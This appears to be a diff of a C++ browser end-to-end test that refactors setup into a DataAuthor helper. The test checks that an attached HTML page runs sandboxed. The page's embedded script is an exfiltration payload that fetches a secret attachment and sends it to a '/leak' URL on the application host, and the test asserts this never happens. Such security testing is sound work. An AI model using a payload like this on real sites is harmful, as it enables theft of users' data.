@@ -29,18 +29,16 @@
 #include <thread>
 #include <vector>
 
-#include "dap/client.h"
 #include "lib/base/bytes.h"
 #include "lib/http/http.h"
 #include "lib/http/test_server.h"
 #include "lib/json/json.h"
 #include "lib/s3/testing.h"
 #include "lib/sql/sql.h"
-#include "router/router.h"
 #include "tarnpost/crypto/crypto.h"
 #include "tarnpost/identity/identity.h"
-#include "tarnpost/tracker/client.h"
 #include "tests/backend.h"
+#include "tests/data_author.h"
 #include "tests/provider_api.h"
 #include "tests/server_programs.h"
 
@@ -810,62 +808,39 @@ TEST_F(BrowserWithUserTest, APictureShowsInTheApplicationPageButAnAttachedPageRu
   ASSERT_EQ(made->status, 200) << std::string(made->body) << BackendOutput();
 
   // Another user of the same dispatcher publishes a picture for Bob.
-  auto created = tarnpost::identity::CreateIdentity();
-  ASSERT_TRUE(created);
-  std::shared_ptr<tarnpost::identity::Identity> author = *created;
-  author->SetLocation(dispatcher_->Location());
-  const std::string author_name = "painter" + std::to_string(getpid());
-  const std::string author_alias = author_name + "@" + tracker_->Url();
-  auto own = std::make_shared<tarnpost::identity::Address>(*author->Address);
-  own->Alias = author_alias;
-  author->Address = own;
-  auto server = std::make_shared<tarnpost::identity::Address>(*dispatcher_address_);
-  server->Alias = dispatcher_alias_;
-  auto client = orvella::dap::CreateClient(author, server, 30s);
-  ASSERT_TRUE(client.Register({{"name", author_name}}));
-  tarnpost::tracker::Router tracker(tracker_->Url(), author);
-  ASSERT_TRUE(tracker.Register(*author, author_name,
-                               {{"TX", {"TX", server->String(), dispatcher_alias_}}}));
-  orvella::router::Router r;
-  r.Origin = author;
-  r.TrackerList = {tracker_->Url()};
-  auto bob = r.LookupAlias(name + "@" + tracker_->Url(), "_");
-  ASSERT_TRUE(bob) << bob.error().text;
+  auto author = orvella::e2e::DataAuthor::Start(
+      "painter" + std::to_string(getpid()), tracker_->Url(), dispatcher_->Location(),
+      dispatcher_address_, dispatcher_alias_, name + "@" + tracker_->Url());
+  ASSERT_TRUE(author) << author.error().text;
   const std::string picture = ReadFile(kFixtures / "attachment.png");
   ASSERT_FALSE(picture.empty());
-  orvella::dap::MemorySource source(picture);
-  auto up = client.PublishDataMessage(source, {*bob}, "image/png", "pictures/dot", "dot.png");
-  ASSERT_TRUE(up.status) << up.status.error().text << dispatcher_->Output();
+  auto path = (*author)->Publish(picture, "image/png", "pictures/dot", "dot.png");
+  ASSERT_TRUE(path) << path.error().text << dispatcher_->Output();
 
-  const std::string path = "/" + author_alias + "/" + up.name;
-
-  orvella::dap::MemorySource secret_source("the user's secret");
-  auto secret = client.PublishDataMessage(secret_source, {*bob}, "text/plain", "notes/secret", "");
-  ASSERT_TRUE(secret.status) << secret.status.error().text;
-  const std::string secret_path = "/" + author_alias + "/" + secret.name;
+  auto secret_path = (*author)->Publish("the user's secret", "text/plain", "notes/secret", "");
+  ASSERT_TRUE(secret_path) << secret_path.error().text;
   // If its script ran, on the data site's origin, it would read the other
   // attachment and send it to the application site's log.
   const std::string html =
       "<!doctype html><html><head><title>attached page</title></head><body>"
       "<p id=\"out\">untouched</p><script>"
       "document.getElementById('out').textContent = 'script ran';"
-      "fetch('" + secret_path + "').then((r) => r.text()).then((t) => {"
+      "fetch('" + *secret_path + "').then((r) => r.text()).then((t) => {"
       "  document.getElementById('out').textContent = 'read: ' + t;"
       "  new Image().src = 'http://app.orvella:7776/leak?' + encodeURIComponent(t);"
       "});</script></body></html>";
-  orvella::dap::MemorySource html_source(html);
-  auto attached = client.PublishDataMessage(html_source, {*bob}, "text/html", "pages/page", "");
-  ASSERT_TRUE(attached.status) << attached.status.error().text;
-  const std::string html_url = "http://data.orvella:7776/" + author_alias + "/" + attached.name;
-  const std::string secret_url = "http://data.orvella:7776" + secret_path;
+  auto html_path = (*author)->Publish(html, "text/html", "pages/page", "");
+  ASSERT_TRUE(html_path) << html_path.error().text;
+  const std::string html_url = "http://data.orvella:7776" + *html_path;
+  const std::string secret_url = "http://data.orvella:7776" + *secret_path;
 
-  Json page = Visit(std::string(kApp) + "/test.html?image=" + QueryEscape(path));
+  Json page = Visit(std::string(kApp) + "/test.html?image=" + QueryEscape(*path));
   ASSERT_TRUE(page.is_object()) << Console() << BackendOutput();
   SCOPED_TRACE(page.dump(2));
 
   // The picture came from the data site, its type taken from its bytes.
   EXPECT_EQ(page["image"], (Json{{"loaded", true}, {"width", 3}, {"height", 2}}));
-  const std::string url = "http://data.orvella:7776" + path;
+  const std::string url = "http://data.orvella:7776" + *path;
   EXPECT_EQ(Answers(url), (std::vector<std::pair<std::string, int>>{{"GET", 200}}))
       << Console() << BackendOutput();
   Json headers = HeadersOf(url);
@@ -893,7 +868,7 @@ TEST_F(BrowserWithUserTest, APictureShowsInTheApplicationPageButAnAttachedPageRu
   EXPECT_EQ(OuterHtml(tab, "#out"), "<p id=\"out\">untouched</p>") << Console();
   EXPECT_TRUE(Answers(secret_url).empty()) << Console();
   const std::string out = BackendOutput();
-  EXPECT_EQ(Count(out, "GET " + secret_path), 0u) << out;
+  EXPECT_EQ(Count(out, "GET " + *secret_path), 0u) << out;
   EXPECT_EQ(Count(out, "/leak"), 0u) << out;
   EXPECT_NE(Console().find("'allow-scripts' permission is not set"), std::string::npos)
       << Console();
